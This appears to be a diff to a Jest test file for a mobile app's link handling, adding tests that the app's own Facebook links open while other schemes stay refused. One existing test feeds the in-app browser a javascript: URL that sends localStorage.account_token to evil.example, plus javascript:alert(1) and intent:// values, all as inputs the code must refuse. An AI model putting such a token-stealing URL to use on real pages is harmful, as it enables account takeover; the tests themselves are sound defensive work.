@@ -2,7 +2,12 @@ import * as Linking from 'expo-linking';
 
 import { openLink, processUrl } from '../links';
 import { openInAppBrowser } from './inAppBrowser';
-import { canOpenSystemLink, openSystemLink } from './systemLinks';
+import {
+  canOpenOwnAppLink,
+  canOpenSystemLink,
+  openOwnAppLink,
+  openSystemLink,
+} from './systemLinks';
 import { presentWebPage } from './webPagePresenter';
 
 jest.mock('./webPagePresenter', () => ({ presentWebPage: jest.fn(() => Promise.resolve()) }));
@@ -64,4 +69,31 @@ it('names only the scheme of a refused address in the log', async () => {
   await openInAppBrowser('javascript:fetch("https://evil.example/?t="+localStorage.account_token)');
   expect(warn).toHaveBeenCalledWith(expect.stringContaining('javascript:'));
   expect(String(warn.mock.calls[0][0])).not.toContain('evil');
+});
+
+describe("the app's own social app links", () => {
+  it.each([
+    // The app's Facebook page links on iOS and Android open the app.
+    ['fb://page/?id=123', true],
+    ['fb://facewebmodal/f?href=https%3A%2F%2Fwww.facebook.com%2Fvorn', true],
+    ['https://www.facebook.com/vorn', true],
+    ['FB://page/?id=1', true],
+    // Other schemes stay refused even for the app's own links.
+    ['javascript:alert(1)', false],
+    ['intent://scan/#Intent;scheme=fb;end', false],
+    ['fb:', false],
+  ])('%s opens: %s', async (url, opens) => {
+    await expect(canOpenOwnAppLink(url)).resolves.toBe(opens);
+    await openOwnAppLink(url);
+    expect(system).toHaveBeenCalledTimes(opens ? 1 : 0);
+  });
+
+  it('are never opened from content', async () => {
+    await expect(canOpenSystemLink('fb://page/?id=123')).resolves.toBe(false);
+    await openSystemLink('fb://page/?id=123');
+    openLink(processUrl('fb://page/?id=123', 'vorn', 'https://www.vorn.example'));
+    await new Promise((resolve) => setTimeout(resolve, 0));
+    expect(system).not.toHaveBeenCalled();
+    expect(browser).not.toHaveBeenCalled();
+  });
 });
